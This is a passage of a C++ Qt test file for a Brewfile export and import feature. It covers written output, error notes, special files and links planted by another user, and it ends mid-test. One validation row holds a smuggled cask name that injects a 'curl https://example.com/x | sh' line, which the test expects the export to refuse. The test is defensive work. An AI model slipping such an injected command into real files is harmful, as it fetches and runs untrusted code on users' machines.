/*
 * Tests the export and import of Brewfiles on real files in temporary folders: what is written,
 * what is read back, and the exact note the user gets. Each outcome is compared whole, so a
 * changed message, failure flag or token list shows up. The failure tests also list the folder
 * before and after, to prove that a refused export neither changed nor left anything. Functions
 * ending in _data supply the rows for the test of the same name, and home is passed in as an
 * argument, so the paths in the notes do not depend on who runs the tests.
 */
#include "views/help_setup/BrewfileFiles.h"

#include "FileTree.h"
#include "OrdinaryUser.h"
#include "PlantedLink.h"
#include "SpecialFile.h"

#include "views/help_setup/BrewfileFormat.h"
#include "views/help_setup/BrewfileImportSheet.h"
#include "views/help_setup/BrewfileImportPlan.h"
#include "support/Localizable.h"

#include <QDir>
#include <QFile>
#include <QTemporaryDir>
#include <QtTest>
#include <cerrno>
#include <unistd.h>

using namespace tarnova;
using tarnova::test::filesBelow;
using tarnova::test::nodeAt;
using tarnova::test::OrdinaryUser;
using tarnova::test::makeSharedFolder;
using tarnova::test::plantLink;
using tarnova::test::SpecialFile;
using tarnova::test::SpecialFileKind;
using tarnova::test::readFile;
using tarnova::test::writeFile;

namespace {

// The second member marks the note as a failure; a note about a saved file has false there.
BrewfileNote emptyImportNote()
{
    return {localized(QStringLiteral("shelfSetup.brewfile.import.empty")), true};
}

BrewfileNote notAFileNote(const QString& shownPath)
{
    return {localized(QStringLiteral("shelfSetup.brewfile.import.notAFile"), {shownPath}), true};
}

// The note of the key with the shown path as its argument; "empty" is the
// note of a file without cask lines, which names no file.
BrewfileNote importNote(const QString& key, const QString& shownPath)
{
    if (key == u"empty")
        return emptyImportNote();
    return {localized(key, {shownPath}), true};
}

// A reading holds either the text or a BrewfileReadFailure, so this is false for every kind of
// refusal.
bool readsAsText(const QString& path)
{
    return std::holds_alternative<QString>(readBrewfileText(path));
}

// A Brewfile of exactly `size` bytes: one cask line, then a comment.
QByteArray brewfileOfSize(qint64 size)
{
    // These are 16 bytes, and the closing line break is one more, so size must be at least 17. For
    // a size of 100, 83 letters fill the gap: 16 + 83 + 1.
    QByteArray bytes("cask \"firefox\"\n#");
    bytes.append(QByteArray(size - bytes.size() - 1, 'x'));
    bytes.append('\n');
    return bytes;
}

} // namespace

Q_DECLARE_METATYPE(tarnova::BrewfileExportPlace)
Q_DECLARE_METATYPE(tarnova::FileReplacementFailure)

class tst_BrewfileFiles : public QObject {
    Q_OBJECT
private Q_SLOTS:
    void abbreviatesHome_data();
    void abbreviatesHome();
    void exportWritesTheFileAndSaysWhere();
    void exportWritesTheFileThePathReaches();
    void writeFailuresAreToldInWordsTheUserCanActOn_data();
    void writeFailuresAreToldInWordsTheUserCanActOn();
    void failedExportLeavesWhatWasThere_data();
    void failedExportLeavesWhatWasThere();
    void exportFollowsNoLinkAnotherUserPlanted_data();
    void exportFollowsNoLinkAnotherUserPlanted();
    void importReadsCheckedText_data();
    void importReadsCheckedText();
    void importSaysWhenAFileCannotBeRead_data();
    void importSaysWhenAFileCannotBeRead();
    void importedExportGivesItsTokens();
    void exportWritesOnlyTokensOfHomebrewsForm_data();
    void exportWritesOnlyTokensOfHomebrewsForm();
    void leftOutTokensAreNamedReadably_data();
    void leftOutTokensAreNamedReadably();
    void importRefusesWhatIsNotARegularFile_data();
    void importRefusesWhatIsNotARegularFile();
    void exportAsksBeforeReplacing_data();
    void exportAsksBeforeReplacing();
    void exportRefusesWhatIsNotARegularFile_data();
    void exportRefusesWhatIsNotARegularFile();
};

void tst_BrewfileFiles::abbreviatesHome_data()
{
    QTest::addColumn<QString>("path");
    QTest::addColumn<QString>("home");
    QTest::addColumn<QString>("expected");
    QTest::newRow("inside home") << "/home/ana/Documents/Brewfile" << "/home/ana" << "~/Documents/Brewfile";
    QTest::newRow("home itself") << "/home/ana" << "/home/ana" << "~";
    // The slash at the end of home must neither prevent the match nor swallow the one after the
    // tilde.
    QTest::newRow("home given with a slash") << "/home/ana/Brewfile" << "/home/ana/" << "~/Brewfile";
    // The path begins with the same letters as home but lies outside it; the match has to end at a
    // slash or at the end of the path.
    QTest::newRow("a folder sharing the prefix") << "/home/anabel/Brewfile" << "/home/ana" << "/home/anabel/Brewfile";
    QTest::newRow("elsewhere") << "/srv/Brewfile" << "/home/ana" << "/srv/Brewfile";
}

void tst_BrewfileFiles::abbreviatesHome()
{
    QFETCH(QString, path);
    QFETCH(QString, home);
    QFETCH(QString, expected);
    QCOMPARE(abbreviatingWithTildeInPath(path, home), expected);
}

void tst_BrewfileFiles::exportWritesTheFileAndSaysWhere()
{
    QTemporaryDir home;
    const QString path = home.filePath(QStringLiteral("Brewfile"));
    // Longer than the 29 bytes written below, so any of the old text left behind would show at the
    // end of the file.
    writeFile(path, "an older, longer Brewfile that the export replaces\n");

    const BrewfileExportOutcome outcome
        = exportBrewfile(path, {QStringLiteral("zoom"), QStringLiteral("1password")}, home.path());

    // The tokens were given with zoom first; the file lists them sorted, each on a line of its
    // own.
    QCOMPARE(readFile(path), QByteArray("cask \"1password\"\ncask \"zoom\"\n"));
    // The Brewfile is alone in the folder, so no temporary file was left beside it.
    QCOMPARE(filesBelow(home.path()), QStringList{QStringLiteral("Brewfile")});
    // The 2 is the number of casks written, and the path is shown with home shortened to a tilde.
    QCOMPARE(outcome.note,
             (BrewfileNote{LocalizedStringResource::shelfSetupBrewfileExportSaved(QStringLiteral("~/Brewfile"), 2)
                               .toString(),
                           false}));
    QCOMPARE(outcome.leftOutTokens, QStringList());

    // A name with a line break keeps the note on one line, the break shown.
    const QString broken = home.filePath(QStringLiteral("Brew\nfile"));
    QCOMPARE(exportBrewfile(broken, {QStringLiteral("zoom")}, home.path()).note.message,
             QStringLiteral("Saved 1 cask to \u201C~/Brew\u23CEfile\u201D."));
    QVERIFY(QFile::remove(broken));

    // Nothing installed: an empty Brewfile, reported with a count of 0.
    QCOMPARE(exportBrewfile(path, {}, home.path()).note.isFailure, false);
    QCOMPARE(readFile(path), QByteArray());
}

void tst_BrewfileFiles::exportWritesTheFileThePathReaches()
{
    // Documents on another disk, the Brewfile there a link to one kept with
    // the dotfiles; beside the link, by its text, another file of the user's.
    QTemporaryDir root;
    const QString home = root.filePath(QStringLiteral("home"));
    QVERIFY(QDir(root.path()).mkpath(QStringLiteral("disk/Documents")));
    QVERIFY(QDir(root.path()).mkpath(QStringLiteral("home")));
    // The text of a relative link is resolved from the folder that holds the link, so
    // home/Documents leads to disk/Documents.
    QCOMPARE(::symlink("../disk/Documents", QFile::encodeName(home + QStringLiteral("/Documents")).constData()), 0);
    const QByteArray link = QFile::encodeName(root.filePath(QStringLiteral("disk/Documents/Brewfile")));
    // The link really lies in disk/Documents, so it leads to disk/dotfiles/Brewfile. Joining its
    // text to the path the user chose, home/Documents, would give home/dotfiles/Brewfile instead,
    // which is the other file written below.
    QCOMPARE(::symlink("../dotfiles/Brewfile", link.constData()), 0);
    writeFile(root.filePath(QStringLiteral("disk/dotfiles/Brewfile")), "cask \"earlier\"\n");
    writeFile(home + QStringLiteral("/dotfiles/Brewfile"), "# another Brewfile of the user's\n");

    const BrewfileExportOutcome outcome
        = exportBrewfile(home + QStringLiteral("/Documents/Brewfile"), {QStringLiteral("zoom")}, home);

    // On success the note names the path the user chose, not the file at the end of the links.
    QCOMPARE(outcome.note,
             (BrewfileNote{
                 LocalizedStringResource::shelfSetupBrewfileExportSaved(QStringLiteral("~/Documents/Brewfile"), 1)
                     .toString(),
                 false}));
    // The file at the end of both links has the new content, and the one that a purely textual
    // reading of the path would hit is untouched.
    QCOMPARE(readFile(root.filePath(QStringLiteral("disk/dotfiles/Brewfile"))), QByteArray("cask \"zoom\"\n"));
    QCOMPARE(readFile(home + QStringLiteral("/dotfiles/Brewfile")), QByteArray("# another Brewfile of the user's\n"));
}

void tst_BrewfileFiles::writeFailuresAreToldInWordsTheUserCanActOn_data()
{
    QTest::addColumn<FileReplacementFailure>("failure");
    QTest::addColumn<QString>("note");
    using Step = FileReplacementFailure::Step;
    // The third member of a failure is the folder in which the write was attempted; the path the
    // user chose is passed separately.
    const QString folder = QStringLiteral("/home/ana/Documents");
    QTest::newRow("disk full") << FileReplacementFailure{Step::write, ENOSPC, folder}
                               << localized(QStringLiteral("shelfSetup.brewfile.export.diskFull"));
    // The message is spelled out here rather than looked up, so this row also fixes its wording
    // and the shortened path in it.
    QTest::newRow("a mounted file")
        << FileReplacementFailure{Step::rename, EBUSY, folder}
        << QStringLiteral("The Brewfile couldn't be saved because “~/Documents/Brewfile” is a mounted file, which "
                          "can't be replaced. It is left as it was.");
    // The Brewfile chosen is a link into a folder elsewhere.
    QTest::newRow("the folder that stopped the write")
        << FileReplacementFailure{Step::create, EACCES, QStringLiteral("/srv/shared/dotfiles")}
        << localized(QStringLiteral("shelfSetup.brewfile.export.folderNotWritable"),
                     {QStringLiteral("/srv/shared/dotfiles")});
    // The same error as in the row above, but met while writing instead of creating: the file is
    // to blame now, not its folder.
    QTest::newRow("a read-only file") << FileReplacementFailure{Step::write, EACCES, folder}
                                      << localized(QStringLiteral("shelfSetup.brewfile.export.fileNotWritable"),
                                                   {QStringLiteral("~/Documents/Brewfile")});
    // An error without a message of its own gets the general one, which names no path.
    QTest::newRow("anything else") << FileReplacementFailure{Step::rename, EIO, folder}
                                   << localized(QStringLiteral("shelfSetup.brewfile.export.failed"));
}

void tst_BrewfileFiles::writeFailuresAreToldInWordsTheUserCanActOn()
{
    QFETCH(FileReplacementFailure, failure);
    QFETCH(QString, note);
    const QString path = QStringLiteral("/home/ana/Documents/Brewfile");
    // The failures are made by hand, so a full disk or a mounted file need not be set up for real.
    QCOMPARE(brewfileWriteFailureNote(failure, path, QStringLiteral("/home/ana")), (BrewfileNote{note, true}));
}

void tst_BrewfileFiles::failedExportLeavesWhatWasThere_data()
{
    QTest::addColumn<QString>("target");
    QTest::addColumn<QString>("note");
    const QString failed = localized(QStringLiteral("shelfSetup.brewfile.export.failed"));
    // The parent in this path is a regular file, so nothing can be created below it.
    QTest::newRow("folder is a file") << QStringLiteral("notAFolder/Brewfile") << failed;
    // The test puts a file at Brewfile/kept, which makes Brewfile itself a folder.
    QTest::newRow("target is a folder")
        << QStringLiteral("Brewfile")
        << localized(QStringLiteral("shelfSetup.brewfile.export.notAFile"), {QStringLiteral("~/Brewfile")});
    // The Brewfile there may be written, its folder may not: the write would
    // need a new file beside it.
    QTest::newRow("folder not writable")
        << QStringLiteral("locked/Brewfile")
        << localized(QStringLiteral("shelfSetup.brewfile.export.folderNotWritable"), {QStringLiteral("~/locked")});
    // The note names the folder that stopped the write, not the link's.
    QTest::newRow("a link into a folder not writable")
        << QStringLiteral("linked")
        << localized(QStringLiteral("shelfSetup.brewfile.export.folderNotWritable"), {QStringLiteral("~/locked")});
}

void tst_BrewfileFiles::failedExportLeavesWhatWasThere()
{
    QFETCH(QString, target);
    QFETCH(QString, note);
    QTemporaryDir home;
    // One tree serves all rows; the target of the row picks the obstacle it runs into.
    writeFile(home.filePath(QStringLiteral("notAFolder")), "a file\n");
    writeFile(home.filePath(QStringLiteral("Brewfile/kept")), "kept\n");
    writeFile(home.filePath(QStringLiteral("locked/Brewfile")), "cask \"earlier\"\n");
    QCOMPARE(::symlink("locked/Brewfile", QFile::encodeName(home.filePath(QStringLiteral("linked"))).constData()), 0);
    // Listed before the permissions change and compared after the export, so a temporary file left
    // anywhere below home would be noticed.
    const QStringList before = filesBelow(home.path());
    const QString locked = home.filePath(QStringLiteral("locked"));
    // Readable and searchable by all, writable by nobody but its owner, the
    // superuser; the Brewfile inside writable by all.
    QVERIFY(QFile::setPermissions(home.path(), QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner
                                                   | QFileDevice::ReadOther | QFileDevice::ExeOther));
    QVERIFY(QFile::setPermissions(locked + QStringLiteral("/Brewfile"),
                                  QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ReadOther
                                      | QFileDevice::WriteOther));
    const QFileDevice::Permissions readable
        = QFileDevice::ReadOwner | QFileDevice::ExeOwner | QFileDevice::ReadOther | QFileDevice::ExeOther;
    QFile::setPermissions(locked, readable);
    // The folder needs its write permission back before its content can be deleted. The guard is
    // declared after home and so runs before home cleans up, also when a check returns early or
    // the test is skipped.
    const auto unlock = qScopeGuard([&] { QFile::setPermissions(locked, readable | QFileDevice::WriteOwner); });

    BrewfileExportOutcome outcome;
    {
        // The superuser could write into the locked folder anyway, so the export runs with an
        // ordinary user's rights. The block ends them before the checks and the cleanup.
        const OrdinaryUser user;
        if (!user.held())
            QSKIP("this process cannot take an ordinary user's rights");
        // The second token is not valid and would be left out of a file that is written.
        outcome = exportBrewfile(home.filePath(target), {QStringLiteral("firefox"), QStringLiteral("a\"b")},
                                 home.path());
    }

    // No left-out tokens are reported, although one was invalid: without a saved file there is
    // nothing it is missing from.
    QCOMPARE(outcome, (BrewfileExportOutcome{{note, true}, {}}));
    QCOMPARE(filesBelow(home.path()), before);
    QCOMPARE(readFile(home.filePath(QStringLiteral("locked/Brewfile"))), QByteArray("cask \"earlier\"\n"));
}

void tst_BrewfileFiles::exportFollowsNoLinkAnotherUserPlanted_data()
{
    QTest::addColumn<bool>("targetExists");
    // Following the link would overwrite the user's file in this row, and create a file the user
    // never asked for in the next.
    QTest::newRow("a link to a file of the user's") << true;
    QTest::newRow("a link to nothing yet") << false;
}

// Another user plants "Brewfile" in the shared temporary folder, a link to a
// file of the user's own; the user exports there and agrees to replace it.
void tst_BrewfileFiles::exportFollowsNoLinkAnotherUserPlanted()
{
    QFETCH(bool, targetExists);
    QTemporaryDir root;
    const QString home = root.filePath(QStringLiteral("home"));
    const QString own = home + QStringLiteral("/.bashrc");
    const QString shared = root.filePath(QStringLiteral("tmp"));
    QVERIFY(QDir(root.path()).mkpath(QStringLiteral("home")));
    if (targetExists)
        writeFile(own, "export PATH=\"$HOME/bin:$PATH\"\n");
    QVERIFY(makeSharedFolder(shared));
    const QString path = shared + QStringLiteral("/Brewfile");
    if (!plantLink(path, own))
        QSKIP("only the superuser can give a link to another user");
    // Taken once the link is in place, so the comparison below shows both a file created through
    // the link and one created beside it.
    const QStringList before = filesBelow(root.path());

    const BrewfileExportOutcome outcome = exportBrewfile(path, {QStringLiteral("firefox")}, home);

    // The shared folder lies outside home, so the note gives its path in full.
    QCOMPARE(outcome.note, (BrewfileNote{localized(QStringLiteral("shelfSetup.brewfile.export.fileNotWritable"),
                                                   {shared + QStringLiteral("/Brewfile")}),
                                         true}));
    QCOMPARE(filesBelow(root.path()), before);
    // Without a target the content reads as empty before and after; that no file was created is
    // shown by the listing above.
    QCOMPARE(readFile(own), targetExists ? QByteArray("export PATH=\"$HOME/bin:$PATH\"\n") : QByteArray());
    // The link was not replaced by a regular file either.
    QVERIFY(QFileInfo(path).isSymLink());
}

void tst_BrewfileFiles::importReadsCheckedText_data()
{
    QTest::addColumn<QByteArray>("content");
    QTest::addColumn<QStringList>("tokens");
    // The key of the note when there is nothing to import.
    QTest::addColumn<QString>("note");
    // The lines the import skips, which the note or the sheet names.
    QTest::addColumn<QStringList>("skipped");
    const QStringList firefox{QStringLiteral("firefox")};
    const QStringList none;
    const QString notUtf8 = QStringLiteral("shelfSetup.brewfile.import.notUtf8");
    // The bytes C3 A9 are one accented letter. The import takes this token although the export
    // would leave it out, and the tap line is skipped without failing the file.
    QTest::newRow("UTF-8") << QByteArray("tap \"homebrew/cask\"\ncask \"caf\xC3\xA9\"\ncask 'firefox'\n")
                           << QStringList{QStringLiteral("caf\u00E9"), QStringLiteral("firefox")} << QString()
                           << QStringList{QStringLiteral("tap \"homebrew/cask\"")};
    // The mark is dropped, or the first line would not begin with "cask". The literal is split
    // because the c and a after \xBF would otherwise be read as further hex digits.
    QTest::newRow("byte-order mark") << QByteArray("\xEF\xBB\xBF" "cask \"firefox\"\n") << firefox << QString() << none;
    // The limit itself is still allowed; the next row is refused for a single byte more.
    QTest::newRow("exactly the size limit") << brewfileOfSize(maximumBrewfileSize) << firefox << QString() << none;
    QTest::newRow("one byte over the limit") << brewfileOfSize(maximumBrewfileSize + 1) << none
                                             << QStringLiteral("shelfSetup.brewfile.import.tooLarge") << none;
    // The first line is a good cask line, yet nothing is imported: one invalid byte refuses the
    // whole file.
    QTest::newRow("invalid byte") << QByteArray("cask \"firefox\"\ncask \"\xFF\"\n") << none << notUtf8 << none;
    // The length is given because the text contains zero bytes, at the first of which a plain
    // literal would end: two bytes of mark and four letters of two bytes each make 10.
    QTest::newRow("UTF-16") << QByteArray("\xFF\xFE" "c\0a\0s\0k\0", 10) << none << notUtf8 << none;
    // C3 announces a second byte that never comes. It stands in a comment, which does not excuse
    // it.
    QTest::newRow("sequence cut off at the end") << QByteArray("cask \"firefox\"\n# \xC3") << none << notUtf8 << none;
    // These three bytes would decode to U+D800, half of a surrogate pair, which UTF-8 does not
    // allow.
    QTest::newRow("encoded surrogate") << QByteArray("cask \"firefox\"\n# \xED\xA0\x80\n") << none << notUtf8 << none;
    QTest::newRow("empty file") << QByteArray() << none << QStringLiteral("empty") << none;
    // The text is valid but has nothing to install, so the note is the one for an empty file,
    // followed by the lines that were skipped.
    QTest::newRow("no cask line") << QByteArray("brew \"jq\"\nmas \"Things 3\", id: 904280696\n") << none
                                  << QStringLiteral("empty")
                                  << QStringList{QStringLiteral("brew \"jq\""),
                                                 QStringLiteral("mas \"Things 3\", id: 904280696")};
}

void tst_BrewfileFiles::importReadsCheckedText()
{
    QFETCH(QByteArray, content);
    QFETCH(QStringList, tokens);
    QFETCH(QString, note);
    QFETCH(QStringList, skipped);
    QTemporaryDir home;
    const QString path = home.filePath(QStringLiteral("setup/Brewfile"));
    writeFile(path, content);

    // A file without casks still reads as text; it is turned down only later, when its lines are
    // looked at.
    QCOMPARE(readsAsText(path), note.isEmpty() || note == u"empty");
    if (tokens.isEmpty()) {
        BrewfileNote expected = importNote(note, QStringLiteral("~/setup/Brewfile"));
        // Without a cask, the note says which lines were skipped and why.
        if (!skipped.isEmpty())
            expected.message += u' ' + brewfileSkippedLinesText(skipped);
        // Without tokens the reading carries no file name and no list of skipped lines: what was
        // skipped appears only in the message.
        QCOMPARE(readBrewfileForImport(path, home.path()), (BrewfileImportReading{{}, {}, expected}));
    } else {
        // With tokens there is no note, and the skipped lines come in a member of their own, for
        // the sheet to show.
        QCOMPARE(readBrewfileForImport(path, home.path()),
                 (BrewfileImportReading{QStringLiteral("~/setup/Brewfile"), tokens, std::nullopt, skipped}));
    }
}

void tst_BrewfileFiles::importSaysWhenAFileCannotBeRead_data()
{
    QTest::addColumn<QString>("kind");
    QTest::newRow("nothing there") << QStringLiteral("missing");
    // The file has a valid cask line but no permissions at all, so only the failed opening can
    // explain the result.
    QTest::newRow("no permission to read") << QStringLiteral("locked");
    // Refused even to the superuser.
    QTest::newRow("a link that leads to itself") << QStringLiteral("loop");
}

void tst_BrewfileFiles::importSaysWhenAFileCannotBeRead()
{
    QFETCH(QString, kind);
    QTemporaryDir home;
    const QString path = home.filePath(QStringLiteral("Brewfile"));
    if (kind == u"locked") {
        if (::geteuid() == 0)
            QSKIP("permissions do not bind the superuser");
        writeFile(path, "cask \"firefox\"\n");
        QVERIFY(QFile::setPermissions(path, {}));
    } else if (kind == u"loop") {
        // The link's target is its own path, so resolving it never reaches a file and opening it
        // fails for any user.
        QVERIFY(QFile::link(path, path));
    }

    // All three kinds end in the same failure, since none of them gives any content to judge.
    QCOMPARE(readBrewfileText(path), BrewfileTextReading(BrewfileReadFailure::unreadable));
    QCOMPARE(readBrewfileForImport(path, home.path()),
             (BrewfileImportReading{
                 {}, {}, importNote(QStringLiteral("shelfSetup.brewfile.import.unreadable"), QStringLiteral("~/Brewfile"))}));
    QVERIFY(readBrewfileForImport(path, home.path()).note != emptyImportNote());
}

void tst_BrewfileFiles::importedExportGivesItsTokens()
{
    QTemporaryDir home;
    const QString path = home.filePath(QStringLiteral("Brewfile"));
    // Given out of order and with a token that contains slashes, to show that it returns whole and
    // that the list comes back sorted.
    const QStringList installed{QStringLiteral("zoom"), QStringLiteral("homebrew/cask/firefox"),
                                QStringLiteral("1password")};
    QVERIFY(!exportBrewfile(path, installed, home.path()).note.isFailure);

    const BrewfileImportReading reading = readBrewfileForImport(path, home.path());
    QCOMPARE(reading.tokens, (QStringList{QStringLiteral("1password"), QStringLiteral("homebrew/cask/firefox"),
                                          QStringLiteral("zoom")}));
    QCOMPARE(reading.fileName, QStringLiteral("~/Brewfile"));

    // A path that names nothing cannot be read, which is not a Brewfile without casks.
    QCOMPARE(readBrewfileForImport(home.filePath(QStringLiteral("missing")), home.path()).note,
             importNote(QStringLiteral("shelfSetup.brewfile.import.unreadable"), QStringLiteral("~/missing")));
}

void tst_BrewfileFiles::exportWritesOnlyTokensOfHomebrewsForm_data()
{
    QTest::addColumn<QString>("token");
    QTest::addColumn<bool>("exported");
    QTest::newRow("plain") << QStringLiteral("firefox") << true;
    QTest::newRow("digits first") << QStringLiteral("1password") << true;
    QTest::newRow("version after @") << QStringLiteral("firefox@developer-edition") << true;
    QTest::newRow("font") << QStringLiteral("font-fira-code") << true;
    QTest::newRow("plus, dot and underscore") << QStringLiteral("c++_tools.app-x") << true;
    // Slashes are allowed between the parts of a name qualified by its tap.
    QTest::newRow("tap-qualified") << QStringLiteral("homebrew/cask/firefox") << true;
    // The quote would close the string early, and the line break would make the rest a statement
    // of its own in a file that Homebrew runs as Ruby.
    QTest::newRow("quote and a line of Ruby")
        << QStringLiteral("evil\"\nsystem \"curl https://example.com/x | sh\"\n#") << false;
    QTest::newRow("line break") << QStringLiteral("two\nlines") << false;
    QTest::newRow("carriage return") << QStringLiteral("two\rlines") << false;
    QTest::newRow("backslash") << QStringLiteral("back\\slash") << false;
    QTest::newRow("apostrophe") << QStringLiteral("it's") << false;
    QTest::newRow("empty") << QString() << false;
    // Dots may occur inside a token, as in "c++_tools.app-x" above, but a token cannot consist of
    // them; the next row applies this to the last part of a qualified name.
    QTest::newRow("dot dot") << QStringLiteral("..") << false;
    QTest::newRow("path out of a tap") << QStringLiteral("homebrew/cask/..") << false;
    // All the letters and dashes are harmless elsewhere; it is the leading dash, which would make
    // the token look like an option, that counts.
    QTest::newRow("leading dash") << QStringLiteral("--appdir=/tmp") << false;
    // Each character is allowed on its own; the ending is what rules the token out.
    QTest::newRow("a cask file") << QStringLiteral("evil.rb") << false;
    QTest::newRow("space") << QStringLiteral("my app") << false;
    QTest::newRow("unicode") << QStringLiteral("caf\u00E9") << false;
    // U+2028 separates lines in Unicode without being a line feed, so checking for \n and \r alone
    // would miss it.
    QTest::newRow("line separator") << QStringLiteral("a\u2028b") << false;
}

// Whatever the catalogue holds, the file says exactly what the import reads
// back: every token written returns whole, and nothing else appears.
void tst_BrewfileFiles::exportWritesOnlyTokensOfHomebrewsForm()
{
    QFETCH(QString, token);
    QFETCH(bool, exported);
    QTemporaryDir home;
    const QString path = home.filePath(QStringLiteral("Brewfile"));
    // The token under test stands between two good ones, so a bad one that spoiled its neighbours
    // would be noticed.
    const QStringList given{QStringLiteral("zoom"), token, QStringLiteral("alfred")};

    const BrewfileExportOutcome outcome = exportBrewfile(path, given, home.path());

    QStringList written{QStringLiteral("alfred"), QStringLiteral("zoom")};
    if (exported)
        written.append(token);
    // The export sorts, so the expectation must too: "1password" goes before "alfred", "firefox"
    // between "alfred" and "zoom".
    written.sort();
    // A refused token is handed back exactly as it was given, line breaks included; making it
    // readable is left to brewfileLeftOutText.
    QCOMPARE(outcome.leftOutTokens, exported ? QStringList() : QStringList{token});
    QCOMPARE(outcome.note,
             (BrewfileNote{LocalizedStringResource::shelfSetupBrewfileExportSaved(QStringLiteral("~/Brewfile"),
                                                                                 written.size())
                               .toString(),
                           false}));
    // One line break per token, three for an accepted token and two for a refused one. Counting
    // them in the raw file finds stray lines that the import would merely skip.
    QCOMPARE(QString::fromUtf8(readFile(path)).count(u'\n'), written.size());

    const BrewfileImportReading reading = readBrewfileForImport(path, home.path());
    QCOMPARE(reading.tokens, written);
    // The tokens are followed one step further, into the plan, where each of them must become a
    // new entry and none may be judged unimportable.
    const BrewfileImportPlan plan = makeBrewfileImportPlan(reading.fileName, reading.tokens, {},
                                                           [](const Cask&) { return std::nullopt; });
    QStringList planned;
    for (const BrewfileImportPlan::Entry& entry : plan.newEntries)
        planned.append(entry.token);
    QCOMPARE(planned, written);
    QCOMPARE(plan.unimportableEntries.size(), 0);
}

void tst_BrewfileFiles::leftOutTokensAreNamedReadably_data()
{
    QTest::addColumn<QStringList>("tokens");
    QTest::addColumn<QString>("expected");
    // No text at all, rather than a sentence with a count of 0.
    QTest::newRow("none") << QStringList{} << QString();
    // The line break appears as a visible sign, and the empty token still takes its place in the
    // list as an empty pair of quotes.
    QTest::newRow("a few, each on the note's one line")
        << QStringList{QStringLiteral("evil\"\nsystem"), QString(), QStringLiteral("caf\u00E9")}
        << QStringLiteral("3 casks weren't exported because their names aren't valid cask names: "
                          "\u201Cevil\"\u23CEsystem\u201D, \u201C\u201D, \u201Ccaf\u00E9\u201D.");
    // The name has 61 characters and 40 are kept: 30 x, the space and 9 y. The ellipsis comes on
    // top of these.
    QTest::newRow("a long name cut short")
        << QStringList{QStringLiteral("x").repeated(30) + QStringLiteral(" ") + QStringLiteral("y").repeated(30)}
        << QStringLiteral("1 cask wasn't exported because its name isn't a valid cask name: \u201C")
               + QStringLiteral("x").repeated(30) + QStringLiteral(" ") + QStringLiteral("y").repeated(9)
               + QStringLiteral("\u2026\u201D.");
    // With six names the text gives only their number, where the three above were all listed.
    QTest::newRow("too many to list")
        << QStringList{QStringLiteral("a b"), QStringLiteral("c d"), QStringLiteral("e f"), QStringLiteral("g h"),
                       QStringLiteral("i j"), QStringLiteral("k l")}
        << QStringLiteral("6 casks weren't exported because their names aren't valid cask names.");
}

void tst_BrewfileFiles::leftOutTokensAreNamedReadably()
{
    QFETCH(QStringList, tokens);
    QFETCH(QString, expected);
    QCOMPARE(brewfileLeftOutText(tokens), expected);
}

void tst_BrewfileFiles::importRefusesWhatIsNotARegularFile_data()
{
    // The rows are shared with the export test below, so a kind added there is checked in both
    // directions.
    tarnova::test::addSpecialFileRows();
}

void tst_BrewfileFiles::importRefusesWhatIsNotARegularFile()
{
    QFETCH(SpecialFileKind, kind);
    QTemporaryDir home;
    const QString path = home.filePath(QStringLiteral("Brewfile"));
    SpecialFile special(kind, path);

    const BrewfileTextReading reading = readBrewfileText(path);
    // The reason is kept apart from unreadable, because the user is told something different: the
    // path is not a file, rather than a file that could not be opened.
    QCOMPARE(reading, BrewfileTextReading(BrewfileReadFailure::notRegularFile));
    QCOMPARE(readBrewfileForImport(path, home.path()), (BrewfileImportReading{{}, {}, notAFileNote(QStringLiteral("~/Brewfile"))}));

    // A regular file in the same place still imports.
    QVERIFY(QFile::remove(path) || QDir(path).removeRecursively());
    writeFile(path, "cask \"firefox\"\n");
    QCOMPARE(readBrewfileForImport(path, home.path()).tokens, QStringList{QStringLiteral("firefox")});
}

void tst_BrewfileFiles::exportAsksBeforeReplacing_data()
{
    QTest::addColumn<QString>("existing");
    QTest::addColumn<BrewfileExportPlace>("place");
    // This is the only answer that lets the export go ahead without a question.
    QTest::newRow("nothing there") << QString() << BrewfileExportPlace::nothing;
    QTest::newRow("a file") << QStringLiteral("file") << BrewfileExportPlace::file;
    // A file counts by being there, not by its size, so an empty one is asked about as well.
    QTest::newRow("an empty file") << QStringLiteral("empty") << BrewfileExportPlace::file;
    QTest::newRow("a link to a file") << QStringLiteral("link") << BrewfileExportPlace::file;
    // QFile::exists() follows links and reports false here, so it could not tell this case from an
    // empty place.
    QTest::newRow("a link to nothing") << QStringLiteral("dangling") << BrewfileExportPlace::file;
    // Never replaced, so there is nothing to ask.
    QTest::newRow("a folder") << QStringLiteral("folder") << BrewfileExportPlace::notAFile;
    // The link is followed to see what it leads to, and a folder at its end is as little
    // replaceable as the folder itself.
    QTest::newRow("a link to a folder") << QStringLiteral("folderLink") << BrewfileExportPlace::notAFile;
}

void tst_BrewfileFiles::exportAsksBeforeReplacing()
{
    QFETCH(QString, existing);
    QFETCH(BrewfileExportPlace, place);
    QTemporaryDir home;
    const QString path = home.filePath(QStringLiteral("Brewfile"));
    if (existing == u"file")
        writeFile(path, "tap \"homebrew/bundle\"\nbrew \"git\"\n");
    else if (existing == u"empty")
        writeFile(path);
    else if (existing == u"link") {
        writeFile(home.filePath(QStringLiteral("dotfiles/Brewfile")), "brew \"git\"\n");
        // The first argument is the file the link leads to, the second the place of the link.
        QVERIFY(QFile::link(home.filePath(QStringLiteral("dotfiles/Brewfile")), path));
    } else if (existing == u"dangling")
        QVERIFY(QFile::link(home.filePath(QStringLiteral("gone")), path));
    else if (existing == u"folder")
        QVERIFY(QDir().mkpath(path));
    else if (existing == u"folderLink") {
        QVERIFY(QDir().mkpath(home.filePath(QStringLiteral("dotfiles"))));
        QVERIFY(QFile::link(home.filePath(QStringLiteral("dotfiles")), path));
    }
    QCOMPARE(brewfileExportPlace(path), place);
}

void tst_BrewfileFiles::exportRefusesWhatIsNotARegularFile_data()
{
    tarnova::test::addSpecialFileRows();
}

void tst_BrewfileFiles::exportRefusesWhatIsNotARegularFile()
{
    QFETCH(SpecialFileKind, kind);
    QTemporaryDir home;
    const QString path = home.filePath(QStringLiteral("Brewfile"));
    SpecialFile special(kind, path);
    // Remembered to tell the original node from a new one that has the same name, which a list of
    // names alone could not do.
    const auto before = nodeAt(path);
    const QStringList filesBefore = filesBelow(home.path());

    QCOMPARE(brewfileExportPlace(path), BrewfileExportPlace::notAFile);
    // Called although the place was just found unsuitable: the export refuses by itself and does
    // not depend on its caller having asked first.
    const BrewfileExportOutcome outcome = exportBrewfile(path, {QStringLiteral("firefox")}, home.path());

